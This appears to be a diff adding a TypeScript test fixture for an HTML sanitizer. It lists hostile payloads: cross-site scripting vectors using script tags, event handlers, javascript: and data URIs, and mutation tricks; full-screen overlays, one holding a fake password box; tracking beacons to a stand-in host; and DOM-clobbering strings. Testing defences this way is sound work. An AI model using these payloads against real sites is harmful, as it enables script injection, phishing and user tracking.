@@ -1,0 +1,70 @@
+// Hostile texts as a server (or anyone who shares a project) could send them. A payload that
+// runs sets window.__orlixHit; one that fetches asks tracker.example; one that clobbers names
+// API_URL or currentUser; one that redresses tries to cover the app.
+
+const hit = "top.__orlixHit=1";
+const tracker = "http://tracker.example";
+
+export const hostilePayloads: readonly string[] = [
+  // scripts and handlers
+  `<script>${hit}</script>`,
+  `<img src=x onerror="${hit}">`,
+  `<svg onload="${hit}"></svg>`,
+  `<svg><script>${hit}</script></svg>`,
+  `<body onload="${hit}">`,
+  `<iframe src="javascript:${hit}"></iframe>`,
+  `<iframe srcdoc="<script>${hit}</script>"></iframe>`,
+  `<a href="javascript:${hit}">open</a>`,
+  `<a href=" jAvAsCrIpT:${hit}">spaced</a>`,
+  `<a href="&#106;avascript:${hit}">entity scheme</a>`,
+  `<a href="java&#x09;script:${hit}">tab in scheme</a>`,
+  `<a href="data:text/html,<script>${hit}</script>">data link</a>`,
+  `<details open ontoggle="${hit}">x</details>`,
+  `<video><source onerror="${hit}"></video>`,
+  `<audio src=x onerror="${hit}"></audio>`,
+  `<object data="javascript:${hit}"></object>`,
+  `<embed src="javascript:${hit}">`,
+  `<math><mtext><table><mglyph><style><img src=x onerror="${hit}">`,
+  `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=${hit} src>">`,
+  `<noscript><p title="</noscript><img src=x onerror=${hit}>">`,
+  `<svg></p><style><a id="</style><img src=1 onerror=${hit}>">`,
+  `<textarea></textarea><img src=x onerror="${hit}">`,
+  `<template><img src=x onerror="${hit}"></template>`,
+  `<meta http-equiv="refresh" content="0;url=javascript:${hit}">`,
+  `<base href="javascript:${hit}//">`,
+  `<link rel="import" href="${tracker}/import.html">`,
+  `&lt;img src=x onerror=${hit}&gt;`,
+  `<img src=x oNeRrOr="${hit}">`,
+  `<div onpointerover="${hit}" onclick="${hit}">hover me</div>`,
+  `<input autofocus onfocus="${hit}">`,
+  `<button formaction="javascript:${hit}">press</button>`,
+  `<isindex action="javascript:${hit}" type=image>`,
+  `"><script>${hit}</script>`,
+  `'--><script>${hit}</script>`,
+  `{{constructor.constructor('${hit}')()}}`,
+  // overlays and restyling
+  `<div style="position:fixed;inset:0;z-index:99999;background:#fff">FAKE LOGIN <input type=password></div>`,
+  `<div style="position:absolute;top:-500px;left:0;width:3000px;height:3000px;background:red">cover</div>`,
+  `<style>body{display:none}*{visibility:hidden}</style>`,
+  `<div class="MuiBackdrop-root MuiModal-backdrop">backdrop</div>`,
+  `<p style="transform:translateY(-400px) scale(20)">moved</p>`,
+  `<dialog open>modal<form method=dialog><button>ok</button></form></dialog>`,
+  `<div popover id=p>popover</div>`,
+  // trackers
+  `<img src="${tracker}/pixel.gif?opened=1">`,
+  `<img srcset="${tracker}/a.png 1x, ${tracker}/b.png 2x">`,
+  `<picture><source srcset="${tracker}/p.webp"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw="></picture>`,
+  `<table background="${tracker}/bg.gif"><tr><td>cell</td></tr></table>`,
+  `<video poster="${tracker}/poster.jpg"></video>`,
+  `<a href="https://example.org" ping="${tracker}/ping">ping link</a>`,
+  `<div style="background:url(${tracker}/bg.png)">styled</div>`,
+  `<svg><image href="${tracker}/svg.png"></image></svg>`,
+  `<link rel="stylesheet" href="${tracker}/s.css">`,
+  `<object data="${tracker}/o.swf"></object>`,
+  // clobbering
+  `<img name="API_URL" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">`,
+  `<form id="currentUser"><input name="id" value="1"></form>`,
+  `<a id="API_URL" href="https://evil.example/api/v1">a</a><a id="API_URL" name="href">b</a>`,
+  `<div id="root">second root</div><p name="currentUser">user</p>`,
+  `<embed name="defaultView"><img name="cookie">`,
+];
